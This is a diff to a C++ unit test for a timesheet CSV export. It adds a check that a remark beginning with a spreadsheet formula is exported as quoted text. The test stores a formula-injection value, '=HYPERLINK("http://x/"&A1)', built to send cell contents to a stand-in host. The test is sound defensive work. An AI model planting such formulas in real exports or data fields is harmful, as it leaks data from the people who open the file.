@@ -145,6 +145,8 @@ private slots:
     {
         TestDb db(Dialect::SQLite);
         ReportFixture::office();
+        // A remark typed to run as a formula when payroll opens the file.
+        Database::run(u"update TimeSheetMasters set Tozihat = '=HYPERLINK(\"http://x/\"&A1)' where TimeSheetMsID = 2"_qs);
         QTemporaryDir dir;
         const QString file = dir.filePath(u"month.csv"_qs);
         const Run r = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--month"_qs, u"7"_qs, u"--csv"_qs, file});
@@ -161,8 +163,9 @@ private slots:
         QCOMPARE(totals.at(header.indexOf(u"KarkardHour"_qs)), u"24"_qs);
         QCOMPARE(totals.at(header.indexOf(u"KarkardMinute"_qs)), u"30"_qs);
         QCOMPARE(totals.at(header.indexOf(u"EzafekarHour"_qs)), QString());
-        // A remark with a comma stays one field.
+        // A remark with a comma stays one field; one that starts like a formula stays text.
         QVERIFY(lines.at(2).contains(u"\"جلسه, \"\"بازديد\"\"\""_qs));
+        QVERIFY2(lines.at(3).contains(u",\"'=HYPERLINK(\"\"http://x/\"\"&A1)\","_qs), qPrintable(lines.at(3)));
 
         const Run text = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--year"_qs, u"1405"_qs, u"--month"_qs, u"۷"_qs});
         QCOMPARE(text.status, 0);
